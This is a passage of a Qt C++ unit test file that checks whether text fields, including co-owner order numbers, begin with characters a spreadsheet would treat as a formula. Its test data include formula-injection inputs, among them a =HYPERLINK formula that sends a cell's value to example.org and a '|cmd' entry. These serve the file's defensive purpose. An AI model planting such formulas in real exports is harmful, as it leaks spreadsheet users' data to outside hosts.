    const QStringList sheet1{QStringLiteral("1"), QStringLiteral("2"), QStringLiteral("3")};
    const QStringList sheet2{QStringLiteral("4"), QStringLiteral("5"), QStringLiteral("")};
    QTEST(shown(checkCoOwnerOrderNumber(number, sheet1 + sheet2)), "problem");
}

// clang-format off
void TestChecks::readAsFormula_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("problem");
    const QString formula =
        QStringLiteral("inizia con un carattere che i fogli di calcolo leggono come formula");
    QTest::newRow("a link carrying a cell")
        << R"(=HYPERLINK("http://example.org/?"&A1;"VIA ROMA 1"))" << formula;
    QTest::newRow("plus") << "+39 06 1234" << formula;
    QTest::newRow("at") << "@SUM(A1)" << formula;
    QTest::newRow("bar") << "|cmd" << formula;
    QTest::newRow("minus") << "-2+3" << formula;
    QTest::newRow("after spaces, which a spreadsheet may trim") << "  =A1" << formula;
    QTest::newRow("the signs inside") << "VIA ROMA 1 = A+B @ C | D - E" << "";
    QTest::newRow("an apostrophe first") << "'=A1" << "";
    QTest::newRow("nothing typed") << "" << "";
}
// clang-format on

void TestChecks::readAsFormula()
{
    QFETCH(QString, text);
    QTEST(shown(checkNotFormula(text)), "problem");
    // An order number is text too: one a spreadsheet runs is warned, unless it is repeated.
    const QStringList numbers{text, QStringLiteral("1")};
    QTEST(shown(checkOrderNumbers(numbers).front()), "problem");
}

// The generated main creates no application object, which is enough here because the checks work
// on plain texts and dates. The moc file included below is needed because the class with Q_OBJECT
// is declared in a source file and not in a header.
QTEST_APPLESS_MAIN(TestChecks)
#include "test_checks.moc"
